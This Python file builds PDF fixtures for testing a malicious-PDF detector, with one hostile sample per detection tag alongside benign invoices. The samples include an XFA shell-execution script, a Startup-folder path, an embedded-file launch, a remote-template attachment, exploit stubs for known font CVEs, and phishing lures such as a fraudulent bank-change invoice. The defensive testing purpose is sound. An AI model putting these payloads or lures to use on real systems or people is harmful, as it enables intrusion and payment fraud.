"""PDF documents for the calibration: one hostile document per weighted PDF
tag, each carrying its finding alone where the signals allow it, the
reference data those documents need, and ordinary business documents
written for it (invoices and remittance advice that name their correct
bank in the usual phrasings, statements, receipts)."""
import io
import zipfile

import pdfwriter as w

# The reference data of the hostile documents: a fraudulent routing and
# account pair, a routing number fraudulent with any account (with the two
# documented pairs the list asks for above it), and a kit image hash.
FRAUD_PAIR = ("021000021", "12345678")
FRAUD_ROUTING = "111000025"

# A 9 x 8 grey image: the hash needs no resampling, so its bits are the
# comparisons of each pixel with its right neighbour.
KIT_PIXELS = [[(37 * (r + 1) * (c + 3) + 11 * r) % 251 for c in range(9)] for r in range(8)]


def kit_hash():
    bits = 0
    for row in KIT_PIXELS:
        for c in range(8):
            bits = (bits << 1) | (1 if row[c] < row[c + 1] else 0)
    return "%016x" % bits


def write_refdata(folder):
    import os
    os.makedirs(folder, exist_ok=True)
    with open(os.path.join(folder, "fraud_accounts.txt"), "w") as f:
        f.write("# The calibration's fixtures.\n%s,%s\n" % FRAUD_PAIR)
        f.write("# %s,55501001\n# %s,55501002\n%s\n" % ((FRAUD_ROUTING,) * 3))
    with open(os.path.join(folder, "kit_image_hashes.txt"), "w") as f:
        f.write("# Algorithm: dhash.9x8.rowmajor.v1\n%s\n" % kit_hash())


class Doc:
    """One document: what it is (`name`), its bytes, the weighted tags it
    must carry (None for an ordinary document, which must answer ALLOW
    whatever it carries) and the file name it is posted with."""

    def __init__(self, name, data, weighted=None, note="", filename="document.pdf"):
        self.name, self.data, self.note, self.filename = name, data, note, filename
        self.weighted = None if weighted is None else sorted(weighted)


PLAIN = ["Quarterly newsletter", "", "Our office is closed on Monday for the holiday.",
         "Thank you for your business."]
OFFICE = {"Producer": "LibreOffice 7.4", "Creator": "Writer",
          "CreationDate": "D:20250301120000Z", "ModDate": "D:20250301120000Z"}


def info(**fields):
    out = dict(OFFICE)
    out.update(fields)
    return out


def with_script(js, lines=PLAIN):
    """A text document that runs `js` when it opens."""
    def extra(doc):
        action = doc.add(b"<< /S /JavaScript /JS " + w.literal(js) + b" >>")
        return b"/OpenAction %d 0 R " % action
    return w.text_document([lines], OFFICE, extra=extra)


def with_xfa(script):
    """A document whose XFA form holds `script`."""
    xdp = ("<xdp:xdp xmlns:xdp=\"http://ns.adobe.com/xdp/\"><template><subform name=\"f\">"
           "<script contentType=\"application/x-javascript\">%s</script></subform>"
           "</template></xdp:xdp>" % script)

    def extra(doc):
        return b"/AcroForm << /Fields [] /XFA %d 0 R >> " % doc.add(w.stream(xdp))
    return w.text_document([PLAIN], OFFICE, extra=extra)


def with_font(font_dict, extra_objects=()):
    """A text document that also defines the font object `font_dict` (its
    %(next)d names the first of `extra_objects`)."""
    def extra(doc):
        doc.add(font_dict % {b"next": len(doc.objects) + 2})
        for o in extra_objects:
            doc.add(o)
        return b""
    return w.text_document([PLAIN], OFFICE, extra=extra)


def with_attachment(name, content, js):
    """A text document with one attachment and an open action."""
    def extra(doc):
        data = doc.add(w.stream(content, b"/Type /EmbeddedFile"))
        spec = doc.add(b"<< /Type /Filespec /F " + w.literal(name) + b" /UF " +
                       w.literal(name) + b" /EF << /F %d 0 R >> >>" % data)
        action = doc.add(b"<< /S /JavaScript /JS " + w.literal(js) + b" >>")
        return (b"/OpenAction %d 0 R /Names << /EmbeddedFiles << /Names [" % action +
                w.literal(name) + b" %d 0 R] >> >> " % spec)
    return w.text_document([PLAIN], OFFICE, extra=extra)


def sfnt_with_sing(run):
    """A TrueType font whose SING table's unique name runs for `run` bytes."""
    table = bytearray(60)
    for i in range(16, 16 + run):
        table[i] = ord("A")
    return (b"\x00\x01\x00\x00\x00\x01" + b"\x00" * 6 + b"SING" + b"\x00" * 4 +
            b"\x00\x00\x00\x1c" + b"\x00\x00\x00\x3c" + bytes(table))


def word_package(target):
    buf = io.BytesIO()
    with zipfile.ZipFile(buf, "w") as z:
        z.writestr("[Content_Types].xml", "<Types/>")
        z.writestr("word/document.xml", "<w:document/>")
        z.writestr("word/_rels/settings.xml.rels",
                   "<Relationships><Relationship Id=\"r1\" Type=\"http://schemas.openxmlformats"
                   ".org/officeDocument/2006/relationships/attachedTemplate\" Target=\"%s\" "
                   "TargetMode=\"External\"/></Relationships>" % target)
    return buf.getvalue()


def encrypted_without_text():
    """A document whose encryption asks for a password no reader has, and
    which shows nothing without it."""
    doc = w.Document()
    catalog = doc.reserve()
    pages = doc.add(b"<< /Type /Pages /Kids [] /Count 0 >>")
    enc = doc.add(b"<< /Filter /Standard /V 1 /R 2 /P -44 /O <" + b"a1" * 32 + b"> /U <" +
                  b"b2" * 32 + b"> >>")
    doc.set(catalog, b"<< /Type /Catalog /Pages %d 0 R >>" % pages)
    return doc.bytes(catalog, trailer=b"/Encrypt %d 0 R /ID [<0123456789abcdef0123456789abcdef>"
                     b"<0123456789abcdef0123456789abcdef>]" % enc)


def text(lines, **fields):
    return w.text_document([lines], info(**fields))


def linked(lines, uri):
    return w.text_document([lines], info(), annots=[[w.link(uri)]])


def hostile():
    """One document per weighted PDF tag."""
    D = Doc
    ole = b"\xD0\xCF\x11\xE0\xA1\xB1\x1A\xE1" + b"\x00" * 56
    launch = "this.exportDataObject({cName: 'a.doc', nLaunch: 2});"
    big = [[128] * 500 for _ in range(500)]
    return [
        D("pdf_producer_hummus_critical", text(PLAIN, Producer="Hummus 4.0"),
          ["pdf_producer_hummus_critical"]),
        D("pdf_producer_pdflib_high",
          text(PLAIN, Producer="pdf-lib (https://github.com/Hopding/pdf-lib)"),
          ["pdf_producer_pdflib_high"]),
        D("pdf_creator_headless_chrome_high",
          text(PLAIN, Producer="Skia/PDF m120",
               Creator="Mozilla/5.0 (X11; Linux x86_64) AppleWebKit/537.36 (KHTML, like Gecko) "
               "HeadlessChrome/120.0.0.0 Safari/537.36"), ["pdf_creator_headless_chrome_high"]),
        D("pdf_producer_design_tool_high", text(PLAIN, Producer="Canva", Creator="Canva"),
          ["pdf_producer_design_tool_high"]),
        D("pdf_title_about_blank_high", text(PLAIN, Title="about:blank"),
          ["pdf_title_about_blank_high"]),
        D("pdf_producer_unnamed_version_high", text(PLAIN, Producer="1.7.3 (2.1.0)"),
          ["pdf_producer_unnamed_version_high"]),
        D("pdf_encrypted_evasion_medium", encrypted_without_text(),
          ["pdf_encrypted_evasion_medium"]),
        D("pdf_moddate_before_creationdate_medium",
          text(PLAIN, CreationDate="D:20250301120000Z", ModDate="D:20250301113000Z"),
          ["pdf_moddate_before_creationdate_medium"]),
        D("pdf_font_name_hex_escape_high",
          with_font(b"<< /Type /Font /Subtype /Type1 /BaseFont /Helv#E9tica >>"),
          ["pdf_font_name_hex_escape_high"]),
        D("pdf_kit_fingerprint_image_hash_medium",
          w.image_document(9, 8, KIT_PIXELS, info(), ["Sign in to view your documents."]),
          ["pdf_kit_fingerprint_image_hash_medium"]),
        D("pdf_design_tool_image_only_high",
          w.image_document(500, 500, big, info(Producer="Canva", Creator="Canva")),
          ["pdf_design_tool_image_only_high", "pdf_producer_design_tool_high"],
          note="fires only beside the design-tool producer, which is weighed too"),
        D("pdf_routing_known_fraud_critical",
          text(["Invoice 2291", "Pay to routing %s account %s" % FRAUD_PAIR]),
          ["pdf_routing_known_fraud_critical"]),
        D("pdf_routing_known_fraud_routing_only_high",
          text(["Invoice 2292", "Routing number: %s" % FRAUD_ROUTING]),
          ["pdf_routing_known_fraud_routing_only_high"]),
        D("pdf_routing_aba_checksum_invalid",
          text(["Invoice 2293", "Routing number: 021000022"]),
          ["pdf_routing_aba_checksum_invalid"]),
        D("pdf_routing_bank_name_mismatch_high",
          text(["INVOICE 7781", "Our bank details have changed. Please wire today's payment "
                "to our new account.", "Bank: Wells Fargo Bank", "Routing number: 021000021",
                "Account number: 99887766"]),
          ["pdf_routing_bank_name_mismatch_high"],
          note="the made-up invoice of the report: the registry's bank for 021000021 is "
               "JPMorgan Chase"),
        D("pdf_email_domain_homoglyph_high",
          text(["Microsoft Corporation", "Invoice for your subscription",
                "Questions: billing@micros0ft.com"]),
          ["pdf_email_domain_homoglyph_high"]),
        D("pdf_lure_archive_download_high",
          linked(["Your invoice is ready."], "https://files-example.net/invoice/INV-2291.zip"),
          ["pdf_lure_archive_download_high"]),
        D("pdf_lure_decoy_image_link_critical",
          linked(["Your invoice is ready."], "https://cdn-example.net/qwertyui/qwertyui.png"),
          ["pdf_lure_decoy_image_link_critical"]),
        D("pdf_lure_raw_ip_url_high",
          linked(["Your invoice is ready."], "http://203.0.113.7/login"),
          ["pdf_lure_raw_ip_url_high"]),
        D("pdf_acrobat_lure_brand_impersonation_critical",
          linked(["Adobe Acrobat DC", "This file is protected.",
                  'To view the document click on the "Open" button.'],
                 "https://review-example.net/open"),
          ["pdf_acrobat_lure_brand_impersonation_critical"]),
        D("pdf_lure_onpage_password_high",
          linked(["Your statement is attached.", "Password: 4821"],
                 "https://review-example.net/statement"),
          ["pdf_lure_onpage_password_high"]),
        D("pdf_lure_open_redirect_obfuscated_critical",
          linked(["Your invoice is ready."],
                 "https://www.google.com/url?q=%68%74%74%70%73%3a%2f%2freview-example.net"),
          ["pdf_lure_open_redirect_obfuscated_critical"]),
        D("pdf_embedded_ole_dropper_critical", with_attachment("a.doc", ole, launch),
          ["pdf_embedded_ole_dropper_critical"]),
        D("pdf_embedded_ooxml_remote_template_critical",
          with_attachment("a.docx", word_package("http://template-example.net/t.dotm"),
                          "app.alert(1)"),
          ["pdf_embedded_ooxml_remote_template_critical"]),
        D("pdf_js_cve_2026_34621_kit_critical",
          with_script("app['a'+'b']((![]+[]),(+[]));SOAP.x;dog1"),
          ["pdf_js_cve_2026_34621_kit_critical"]),
        D("pdf_js_acrobat_trusted_function_chain_critical",
          with_script("var f = app.trustedFunction(g); Collab.getIcon(f);"),
          ["pdf_js_acrobat_trusted_function_chain_critical"]),
        D("pdf_js_prototype_pollution_critical",
          with_script("var o = {}; o['__proto__'].admin = 1;"),
          ["pdf_js_prototype_pollution_critical"]),
        D("pdf_js_obfuscated_api_construction_high",
          with_script("app['al'+'ert']((![]+[]),(+[]))"),
          ["pdf_js_obfuscated_api_construction_high"]),
        D("pdf_cve_2024_4367_fontmatrix_critical",
          with_font(b"<< /Type /Font /Subtype /Type3 /BaseFont /Evil "
                    b"/FontMatrix [1 0 0 1 0 (1\\\\)] >>"),
          ["pdf_cve_2024_4367_fontmatrix_critical"]),
        D("pdf_fontmatrix_non_numeric_high",
          with_font(b"<< /Type /Font /Subtype /Type1 /BaseFont /Named "
                    b"/FontMatrix [0.001 0 0 0.001 0 /A] >>"),
          ["pdf_fontmatrix_non_numeric_high"]),
        D("pdf_cve_2023_27363_exportxfadata_critical",
          with_xfa("xfa.host.exportXFAData({cPath: 'C:/Users/Public/a.hta'})"),
          ["pdf_cve_2023_27363_exportxfadata_critical"]),
        D("pdf_xfa_shell_execution_critical",
          with_xfa("var s = new ActiveXObject('WScript.Shell'); s.Run('cmd.exe /c calc');"),
          ["pdf_xfa_shell_execution_critical"]),
        D("pdf_xfa_file_write_startup_high",
          with_xfa("var p = 'C:/Users/a/Start Menu/Programs/Startup/update.bat';"),
          ["pdf_xfa_file_write_startup_high"]),
        D("pdf_cve_2010_2883_sing_uniquename_overflow_critical",
          with_font(b"<< /Type /FontDescriptor /FontName /Sing /FontFile2 %(next)d 0 R >>",
                    [w.stream(sfnt_with_sing(40))]),
          ["pdf_cve_2010_2883_sing_uniquename_overflow_critical"]),
        D("pdf_producer_skia_chromium_medium",
          text(["Invoice 2294", "Routing number: 021000022"], Producer="Skia/PDF m120",
               Creator="Chromium"),
          ["pdf_producer_skia_chromium_medium", "pdf_routing_aba_checksum_invalid"],
          note="weighed only beside another weighted finding (here a bad routing checksum)"),
    ]


def issue_invoice():
    """The invoice of the report that asked for shipped weights: it names
    its correct bank after a line that speaks of the bank details."""
    return Doc("invoice: \"Please find our bank details below for payment within 30 days\", "
               "then JPMorgan Chase for 021000021",
               text(["Northwind Traders LLC", "INVOICE 10442", "Amount due: $4,280.00", "",
                     "Please find our bank details below for payment within 30 days.",
                     "Bank: JPMorgan Chase Bank, N.A.", "Routing number: 021000021",
                     "Account number: 483920175"]), filename="INV-10442.pdf")


def business():
    """Ordinary business documents; none may warn."""
    D = Doc
    chrome = {"Producer": "Skia/PDF m120", "Creator": "Chromium"}
    word = {"Producer": "Microsoft\xae Word for Microsoft 365",
            "Creator": "Microsoft\xae Word for Microsoft 365"}
    return [
        issue_invoice(),
        D("remittance advice: \"Remit to: Wells Fargo Bank, N.A., routing ..., account ...\"",
          text(["REMITTANCE ADVICE", "Contoso Ltd.", "Invoice 5520 paid in full: $1,150.00",
                "Remit to: Wells Fargo Bank, N.A., routing 121000248, account 7730019284",
                "Thank you for your prompt payment."], **word), filename="remittance.pdf"),
        D("invoice: \"Remit to:\" the company, then \"Bank Name:\" and \"ABA:\"",
          text(["Fabrikam Supplies Inc.", "Invoice F-3391", "Remit to: Fabrikam Supplies Inc., "
                "PO Box 1200, Springfield", "Bank Name: Bank of America, N.A.",
                "ABA: 026009593", "Account: 1020304050"]), filename="F-3391.pdf"),
        D("invoice: \"Make checks payable to\" the company, bank below",
          text(["Litware Consulting", "Invoice L-118", "Total due: $9,600.00",
                "Please make checks payable to Litware Consulting LLC.",
                "For wire transfers:", "Beneficiary bank: The Bank of New York Mellon",
                "ABA routing number: 021001088", "Account: 8901234567", "SWIFT: IRVTUS3N"],
               **chrome), filename="L-118.pdf"),
        D("invoice: \"Bank details:\" heading, Citibank",
          text(["Adatum Corporation", "Invoice A-7710", "Bank details: Citibank N.A.",
                "Routing (ABA): 021000089", "Account no.: 5566778899",
                "Payment terms: net 30"], **word), filename="A-7710.pdf"),
        D("invoice: \"Pay by bank transfer to\" Capital One",
          text(["Tailspin Toys", "Invoice T-52", "Pay by bank transfer to: Capital One, N.A.",
                "Routing number: 031176110", "Account number: 3141592653"]), filename="T-52.pdf"),
        D("payroll statement with a direct-deposit routing number",
          text(["Earnings statement", "Pay period: March 2025", "Net pay: $3,412.77",
                "Direct deposit: Wells Fargo Bank, routing 121042882 account 0099887766"],
               **chrome), filename="paystub.pdf"),
        D("statement of account",
          text(["Woodgrove Services", "Statement of account", "Opening balance: $0.00",
                "Invoice 881  $1,200.00", "Payment received  -$1,200.00",
                "Closing balance: $0.00"], **word), filename="statement.pdf"),
        D("card receipt with a link to the shop",
          w.text_document([["Wide World Importers", "Receipt 40021", "Paid by Visa ending 4242",
                            "Total: $84.10", "View your order online."]], info(**chrome),
                          annots=[[w.link("https://shop.wideworldimporters.example/orders/40021")]]), filename="receipt.pdf"),
        D("reseller invoice for Microsoft 365 licences, vendor e-mail",
          text(["Northwind Traders LLC", "Invoice 10450", "Microsoft 365 Business Standard, "
                "12 licences", "Questions: accounts@northwind-traders.com",
                "Bank: JPMorgan Chase Bank", "Routing number: 021000021",
                "Account number: 483920175"], **word), filename="INV-10450.pdf"),
        D("two-page invoice with the bank on the second page",
          w.text_document([["Proseware Inc.", "Invoice P-9", "Services, March 2025", "Total due:"
                            " $2,000.00"],
                           ["Payment instructions", "Bank name: Citibank, N.A.",
                            "Routing number: 021000089", "Account number: 7654321098"]],
                          info()), filename="P-9.pdf"),
    ]
